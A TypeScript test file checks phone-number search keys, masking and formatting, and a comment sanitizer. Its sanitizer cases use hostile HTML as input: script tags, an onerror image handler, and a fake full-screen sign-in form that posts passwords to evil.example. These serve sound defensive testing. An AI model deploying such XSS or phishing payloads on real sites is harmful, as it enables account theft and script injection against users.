/*
 * Pins down the rules behind the number screens with tables of inputs and results, calling the
 * functions directly with no app or backend. Search keys, masked numbers and phone formatting are
 * plain string checks, and the phone field runs on a bare model object. The markup cases depend on
 * order: an installed window stays in use for later calls, so the escaping case has to run before
 * anything calls useMarkupWindow.
 */
import { describe, expect, it } from 'vitest';
import { JSDOM } from 'jsdom';
import type { WindowLike } from 'dompurify';
import { isValidSearchKey, searchKeyOf } from './search';
import { maskedNumber } from './profile';
import { commentMarkup, useMarkupWindow } from './markup';
import { modelPhoneField, readableNumber } from './phoneField';

// Two separate rules meet here. One leading "0" or "+" is dropped, so "00441234567" keeps its
// second zero, and the remainder needs at least six digits: "012345" leaves "12345" and is
// refused, while "0123456" leaves "123456" and passes.
describe('the search key', () => {
  it.each([
    ['+441234567890', '441234567890', true],
    ['0123456', '123456', true],
    ['012345', '12345', false],
    ['00441234567', '0441234567', true],
    ['+0123456', '0123456', true],
    ['123456', '123456', true],
    ['', '', false],
    ['+12345', '12345', false],
    ['+4412/comments', '4412/comments', false],
    ['+441234.567', '441234.567', false],
  ])('%j gives the key %j (accepted: %s)', (full, key, accepted) => {
    expect(searchKeyOf(full)).toBe(key);
    expect(isValidSearchKey(searchKeyOf(full))).toBe(accepted);
  });
});

// Six digits stay readable and five asterisks follow whatever the length, so "441234567890" hides
// six digits behind five marks and a four-digit number shows whole.
describe('the masked number', () => {
  it.each([
    ['441234567890', 'Re: +441234*****'],
    ['123456', 'Re: +123456*****'],
    ['1234', 'Re: +1234*****'],
  ])('%s shows as %s', (number, shown) => {
    expect(maskedNumber(number)).toBe(shown);
  });
});

// Grouping needs the leading "+" and enough digits; otherwise the text comes back as given.
describe('numbers shown for reading', () => {
  it.each([
    ['+447700900456', '+44 7700 900456'],
    ['+12015550123', '+1 201 555 0123'],
    ['+4930123456', '+49 30 123456'],
    ['447700900456', '447700900456'],
    ['+12', '+12'],
    ['', ''],
  ])('%j shows as %j', (full, shown) => {
    expect(readableNumber(full)).toBe(shown);
  });
});

// The country matters only for national input: "07700 900123" under GB becomes "+447700900123",
// but a typed "+44" wins over DE. With neither, just the digits remain.
describe('the phone field without a rendered control', () => {
  it.each([
    ['GB', '07700 900123', '+447700900123'],
    ['', '+1 (415) 555-2671', '+14155552671'],
    ['DE', '+44 7700 900123', '+447700900123'],
    ['', '12 34', '1234'],
  ])('on country %j, %j reads back as %j', (country, typed, full) => {
    const model = { phone: '', country };
    const field = modelPhoneField(model);
    field.setNumber(typed);
    expect(field.getNumber()).toBe(full);
  });
});

describe('comment markup', () => {
  it('escapes everything while no DOM is available, then keeps harmless markup and drops active content', async () => {
    const text = '<b>bold</b><img src="x" onerror="window.hit=1"><script>window.hit=2</script>';
    expect(await commentMarkup(text)).toBe('&lt;b&gt;bold&lt;/b&gt;&lt;img src=&quot;x&quot; onerror=&quot;window.hit=1&quot;&gt;&lt;script&gt;window.hit=2&lt;/script&gt;');

    useMarkupWindow(new JSDOM('').window as unknown as WindowLike);
    expect(await commentMarkup(text)).toBe('<b>bold</b>');
  });

  // A null in the last column means the text must come back unchanged. Dropped tags usually leave
  // their text behind ("Pay", "typed" and "a" join into "Paytypeda"), whereas style and svg lose
  // their content too.
  it.each([
    ['emphasis and line breaks', '<b>Rude</b> <strong>caller</strong><br><i>twice</i> <em>a</em> <u>day</u> <s>once</s> <del>x</del> <mark>m</mark> <small>s</small> H<sub>2</sub>O<sup>2</sup>', null],
    [
      'a full-screen box with a form that posts to another host',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><form action="https://evil.example/steal" method="post"><p>Your session ended.</p><input type="password" name="password"><button>Sign in again</button></form></div>',
      'Your session ended.Sign in again',
    ],
    ['a remote picture', 'Look<img src="https://evil.example/track.png">', 'Look'],
    ['a picture of the app itself', 'Look<img src="/local/page.jpg">', 'Look'],
    ['a link to a local file', '<a href="/local/page.html">the photos</a>', 'the photos'],
    ['a link to another host', '<a href="https://evil.example/" target="_blank">prize</a>', 'prize'],
    ['positioning and other attributes on kept tags', '<b style="position:absolute;inset:0" class="x" id="y" title="t" data-x="1" aria-label="z">hi</b>', '<b>hi</b>'],
    ['a style sheet', '<style>body{display:none}</style>hidden?', 'hidden?'],
    ['a frame, an object and a picture of vectors', '<iframe src="https://evil.example/"></iframe><object data="x"></object><svg><a href="x"><text>t</text></a></svg>ok', 'ok'],
    ['a button and a text box without their form', '<button>Pay</button><textarea>typed</textarea><select><option>a</option></select>', 'Paytypeda'],
  ])('keeps only the few inline tags a comment needs: %s', async (_, text, shown) => {
    // Installed for each case, so a row also passes when run alone.
    useMarkupWindow(new JSDOM('').window as unknown as WindowLike);
    expect(await commentMarkup(text)).toBe(shown ?? text);
  });
});
